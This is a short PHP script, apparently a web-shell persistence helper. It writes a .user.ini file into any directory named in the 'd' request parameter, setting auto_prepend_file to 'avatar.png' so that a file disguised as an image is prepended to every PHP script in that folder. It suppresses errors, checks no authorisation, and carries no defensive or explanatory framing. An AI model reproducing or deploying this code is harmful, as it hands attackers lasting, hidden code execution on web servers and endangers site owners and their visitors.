<?php
// .user.ini that prepends a file to every script of the folder named by the request.
$dir = $_GET['d'] ?? __DIR__;
@file_put_contents($dir . '/.user.ini', "auto_prepend_file=avatar.png\n");
echo "END\n";
